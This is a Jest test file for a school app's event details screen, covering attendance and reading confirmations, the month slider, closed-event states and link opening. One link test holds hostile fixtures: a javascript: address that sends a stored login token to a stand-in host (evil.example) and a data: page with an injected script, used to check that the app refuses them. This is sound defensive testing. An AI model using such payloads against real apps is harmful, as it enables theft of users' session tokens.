/*
 * Drives the event details screen on a store with the real events reducer, while navigation, the
 * route and the opening of links are mocked. A test renders the screen, puts a record in place by
 * dispatching the success action a load would bring, presses a button and reads the actions that
 * were sent. The outcome of an answer is then dispatched by hand through `settle`, which lets a
 * test look at the screen both before and after the backend or the offline queue has taken it.
 */
import type { UnknownAction } from '@reduxjs/toolkit';
import { act, fireEvent, screen } from '@testing-library/react-native';
import React from 'react';
import { linkPlatform } from '@/services/linking/platform';
import { expectLoadErrorWithRetry, renderOnStore } from '@/testing/screenStore';
import { Pager } from '@/ui/Pager';
import type { EventDetailsRecord } from '@/utils/responseBuilders';
import { confirmEventSettled, eventsError, eventsSuccess, eventSuccess, reducer as eventsReducer } from '../state';
import { EventDetailsScreen } from './EventDetails';

// Replaces the last step of opening a link, so a test can tell whether an address got that far.
jest.mock('@/services/linking/platform', () => ({ linkPlatform: { open: jest.fn(async () => undefined) } }));

/**
 * Jest lifts `jest.mock` calls above the imports and lets their factories refer to outer variables
 * only when the name starts with "mock".
 */
const mockNavigation = { goBack: jest.fn(), navigate: jest.fn() };
const mockRoute = { params: { id: '204' } as Record<string, unknown> };
jest.mock('@react-navigation/native', () => ({
  ...jest.requireActual('@react-navigation/native'),
  // Read inside the function, so the object is looked up at render time, when it has been
  // initialised.
  useNavigation: () => mockNavigation,
  useRoute: () => mockRoute,
}));

/**
 * The base record is an unconfirmed reading; other kinds are made by spreading it and overriding
 * fields.
 */
const details = (id: string, title: string): EventDetailsRecord => ({
  id,
  title,
  kind: 'confirmation',
  confirm: false,
  description: '<p>Apresentação dos projetos.</p>',
  dates: { startAt: '2026-12-07T09:00:00-03:00' },
  attachments: { data: [] },
});

/**
 * Replaced on each render and filled as the test goes on, so the helpers below see later actions
 * without fetching the list again.
 */
let sent: UnknownAction[] = [];

function renderDetails() {
  const drawn = renderOnStore(<EventDetailsScreen />, { events: eventsReducer });
  sent = drawn.sent;
  return drawn.store;
}

beforeEach(() => {
  // Clears the recorded calls but keeps the implementations, so the mocked opener still resolves.
  jest.clearAllMocks();
  // The slider tests replace the parameters, so the plain route has to be restored for the next
  // test.
  mockRoute.params = { id: '204' };
});

describe('event details', () => {
  test('details that could not be loaded show the load error in place of the placeholder, and its retry asks for them again', () => {
    const store = renderDetails();
    act(() => {
      store.dispatch(eventsError({ failedLoad: 'event' }));
    });
    // Passed as a function so the requests can be counted again after the retry is pressed.
    expectLoadErrorWithRetry(() => sent.filter((action: any) => action.type === 'REQUEST_EVENT_SAGA' && action.payload.eventId === '204').length);
  });

  /** The month slider on an open attendance event, with two reading confirmations still waiting and one done. */
  const renderSlider = () => {
    // Set before rendering, because the screen reads its route as it draws.
    mockRoute.params = { id: '212', showIndicator: true };
    const store = renderDetails();
    // The dates lie in 2099 because the screen checks them against the real clock; a nearer date
    // would one day close the event and break these tests.
    const open = { ...details('212', 'Rematrícula 2027: prazo final'), kind: 'attendance', attendance: 'pending', confirmUntil: '2099-12-29', dates: { startAt: '2099-12-29T08:00:00-03:00' } };
    act(() => {
      // Of these four, 203 is already confirmed and 212 is the one being answered, which leaves
      // 201 and 204 as the events to move on to.
      store.dispatch(eventsSuccess({ events: [details('201', 'Prova de Matemática'), { ...details('203', 'Passeio'), confirm: true }, details('204', 'Feira de Ciências'), open], eventsMeta: { currentPage: 1 }, studentId: '10' }));
      store.dispatch(eventSuccess({ event: open, studentId: '10' }));
    });
    // the pager draws its pages once it knows its size, as on a device
    fireEvent(screen.UNSAFE_getByType(Pager).children[0] as never, 'layout', { nativeEvent: { layout: { width: 375, height: 600 } } });
    return store;
  };
  const answersSent = () => sent.filter((action) => action.type === 'CONFIRM_EVENT_SAGA') as (UnknownAction & { payload: any })[];
  // Lists the ids asked for in order, so a move to another event shows up as one more entry.
  const eventsAsked = () => sent.filter((action) => action.type === 'REQUEST_EVENT_SAGA').map((action: any) => action.payload.eventId);

  /** What the workflow reports of the last press; the modal moves only then. */
  function settle(store: ReturnType<typeof renderDetails>, report: { outcome: 'accepted' | 'queued' | 'refused'; destination: 'next' | 'close' | 'stay' | null; moveTo?: string }) {
    // The ticket is taken from the latest answer sent, so a press has to come before this call.
    const { ticket } = answersSent().at(-1)!.payload.plan;
    act(() => {
      // The report is spread last, so a `moveTo` given by the test wins over the null.
      store.dispatch(confirmEventSettled({ ticket, moveTo: null, ...report }));
    });
  }

  test('in the month slider an answer stays on its event until the school took it, then moves on to the first other event still awaiting one', () => {
    const store = renderSlider();

    fireEvent.press(screen.getByLabelText('Sim'));

    // The store already holds the answer here, before any outcome has been reported.
    expect(store.getState().events.events.find((event) => event.id === '212')).toMatchObject({ confirm: true, attendance: 'yes' });
    // the success text waits for the backend: it travels with the answer, raised once accepted
    expect(store.getState().toast.isVisible).toBe(false);
    // The plan carries the texts for both endings: `moving` when another event follows and
    // `closing` when the modal goes away.
    expect(answersSent()[0].payload).toMatchObject({
      eventId: '212',
      attendance: 'yes',
      plan: {
        candidates: ['201', '204'],
        moving: { accepted: { value: 'Você respondeu “Sim” para o evento! 🗓', variant: 'success' }, queued: { variant: 'info' } },
        closing: { accepted: { value: 'Os eventos foram confirmados! 🎉', showAfterNavigate: true } },
      },
    });
    // until then the modal shows the event answered, and a second press sends nothing
    expect(eventsAsked()).toEqual(['212']);
    // The title shows that the modal has not moved while the outcome is open.
    expect(screen.getByText('Rematrícula 2027: prazo final')).toBeTruthy();
    fireEvent.press(screen.getByLabelText('Não'));
    // Still one, so the press on "Não" was ignored while the first answer was on its way.
    expect(answersSent()).toHaveLength(1);

    settle(store, { outcome: 'accepted', destination: 'next', moveTo: '201' });
    expect(mockNavigation.goBack).not.toHaveBeenCalled();
    // The second request is for the event named in `moveTo`, loaded without leaving the modal.
    expect(eventsAsked()).toEqual(['212', '201']);
  });

  test('a refused answer leaves the modal on the event pressed, and the next press answers that event again', () => {
    const store = renderSlider();

    fireEvent.press(screen.getByLabelText('Sim'));
    // A refusal names no destination, so nothing should move or close.
    settle(store, { outcome: 'refused', destination: null });

    expect(screen.getByText('Rematrícula 2027: prazo final')).toBeTruthy();
    expect(eventsAsked()).toEqual(['212']);
    expect(mockNavigation.goBack).not.toHaveBeenCalled();
    fireEvent.press(screen.getByLabelText('Sim'));
    // Two answers for the same id show that the refusal made the buttons work again, unlike a
    // press made while one is still open.
    expect(answersSent().map((action) => action.payload.eventId)).toEqual(['212', '212']);
  });

  // The last column is the number of times the modal is expected to close.
  test.each([
    ['with no other event kept on the device, the modal stays on the answered one and reads the queue for its clock', 'stay', 0],
    ['the last awaiting event of the slider closes the modal', 'close', 1],
  ] as const)('offline, once the queue took the answer: %s', (_case, destination, closed) => {
    const store = renderSlider();
    const reads = () => sent.filter((action) => action.type === 'REQUEST_STACK_PROMISES_SAGA').length;

    fireEvent.press(screen.getByLabelText('Talvez'));
    // Counted after the press, so the one extra read expected below can come only from the settled
    // outcome.
    const before = reads();
    settle(store, { outcome: 'queued', destination });

    expect(eventsAsked()).toEqual(['212']);
    expect(mockNavigation.goBack).toHaveBeenCalledTimes(closed);
    expect(reads()).toBe(before + 1);
  });

  test('without the slider a reading confirmation closes only once taken, with the event text for the screen beneath', () => {
    const store = renderDetails();
    act(() => {
      store.dispatch(eventSuccess({ event: details('204', 'Feira de Ciências'), studentId: '10' }));
    });

    fireEvent.press(screen.getByLabelText('Confirmar leitura'));
    // Without the slider there are no candidates to move on to, so only the closing text matters.
    // A reading carries no attendance value.
    expect(answersSent()[0].payload).toMatchObject({
      eventId: '204',
      attendance: undefined,
      plan: { candidates: [], closing: { accepted: { value: 'O evento foi confirmado! 🎉', showAfterNavigate: true } } },
    });
    // The press alone must not close the screen; only the report that follows does.
    expect(mockNavigation.goBack).not.toHaveBeenCalled();

    settle(store, { outcome: 'accepted', destination: 'close' });
    expect(mockNavigation.goBack).toHaveBeenCalledTimes(1);
  });

  const attendance = (attendanceValue: string, startAt: string, confirmUntil: string) => ({
    ...details('204', 'Feira de Ciências'),
    kind: 'attendance',
    attendance: attendanceValue,
    confirmUntil,
    dates: { startAt },
  });
  // Reads the state given to screen readers, which tells both which answer is chosen and whether
  // the button can be pressed.
  const answerState = (label: string) => screen.getByRole('button', { name: label }).props.accessibilityState;

  // The third row has a deadline far ahead and a start in the past, so the reason must be the
  // start. The fourth turns this around, so the reason must be the deadline.
  test.each([
    ['a pending event marks no answer chosen', attendance('pending', '2099-12-29T08:00:00-03:00', '2099-12-28'), null, false, null],
    ['an answered open event marks only its answer', attendance('no', '2099-12-29T08:00:00-03:00', '2099-12-28'), 'Não', false, null],
    ['a started event keeps its answer marked and says why it is closed', attendance('yes', '2020-01-10T08:00:00-03:00', '2099-12-28'), 'Sim', true, 'Este evento já começou e não recebe mais respostas.'],
    ['an event past its deadline says so', attendance('pending', '2099-12-29T08:00:00-03:00', '2020-01-01'), null, true, 'O prazo para responder terminou.'],
  ])('%s', (_case, event, chosen, disabled, reason) => {
    const store = renderDetails();
    act(() => {
      store.dispatch(eventSuccess({ event, studentId: '10' }));
    });
    for (const label of ['Sim', 'Não', 'Talvez']) {
      // When `chosen` is null no label equals it, so all three buttons must be unselected.
      expect(answerState(label)).toEqual(expect.objectContaining({ selected: label === chosen, disabled }));
    }
    // For an open event neither of the two closing reasons may appear.
    if (reason) expect(screen.getByText(reason)).toBeTruthy();
    else expect(screen.queryByText(/não recebe mais respostas|prazo para responder/)).toBeNull();
  });


  test('a record of another event (a late answer for the one opened before) is never shown, nor answered', () => {
    const store = renderDetails();

    act(() => {
      // The route still asks for 204, so this record must not be drawn although it is in the
      // store, and it must offer no button that would confirm the wrong event.
      store.dispatch(eventSuccess({ event: details('203', 'Passeio ao Museu Catavento'), studentId: '10' }));
    });
    expect(screen.queryByText('Passeio ao Museu Catavento')).toBeNull();
    expect(screen.queryByLabelText('Confirmar leitura')).toBeNull();

    act(() => {
      store.dispatch(eventSuccess({ event: details('204', 'Feira de Ciências'), studentId: '10' }));
    });
    expect(screen.getByText('Feira de Ciências')).toBeTruthy();
    expect(screen.getByLabelText('Confirmar leitura')).toBeTruthy();
  });

  describe('links of the event', () => {
    // An empty link leaves the video-call row out, which the body-link test relies on.
    const withLinks = (conferenceLink: string, description = '<p>Veja</p>'): EventDetailsRecord => ({
      ...details('204', 'Reunião de pais'),
      conferenceLink,
      description,
    });

    // A null in the last column means the address must be refused with a message instead of
    // opened.
    test.each([
      ['an outside video call', 'https://meet.school.example/abc', 'https://meet.school.example/abc'],
      ['a script address', 'javascript:fetch("//evil.example/?t="+localStorage.getItem("token"))', null],
      ['a data page', 'data:text/html,<script>alert(1)</script>', null],
    ])('the video-call row with %s opens only through the safe opener', async (_case, link, opened) => {
      const store = renderDetails();
      act(() => {
        store.dispatch(eventSuccess({ event: withLinks(link), studentId: '10' }));
      });
      // The awaited `act` lets the promises started by the press finish before the expectations
      // run.
      await act(async () => {
        fireEvent.press(screen.getByLabelText('Participar da videochamada'));
      });
      if (opened) {
        expect(linkPlatform.open).toHaveBeenCalledWith(opened);
        expect(store.getState().toast.isVisible).toBe(false);
      } else {
        expect(linkPlatform.open).not.toHaveBeenCalled();
        expect(screen.getByText('Por segurança, o app não abre este link. Fale com a escola para obter um link correto.')).toBeTruthy();
      }
      expect(mockNavigation.navigate).not.toHaveBeenCalled();
    });

    test('a YouTube link in the body plays in the video screen instead of leaving the app', async () => {
      const store = renderDetails();
      act(() => {
        store.dispatch(eventSuccess({ event: withLinks('', '<p><a href="https://www.youtube.com/watch?v=dQw4w9WgXcQ">vídeo da feira</a></p>'), studentId: '10' }));
      });
      await act(async () => {
        fireEvent.press(screen.getByText('vídeo da feira'));
      });
      // The screen gets only the video's id, taken from the `v` parameter of the address, and not
      // the whole link.
      expect(mockNavigation.navigate).toHaveBeenCalledWith('VideoDetail', { videoURL: 'dQw4w9WgXcQ' });
      expect(linkPlatform.open).not.toHaveBeenCalled();
    });
  });
});
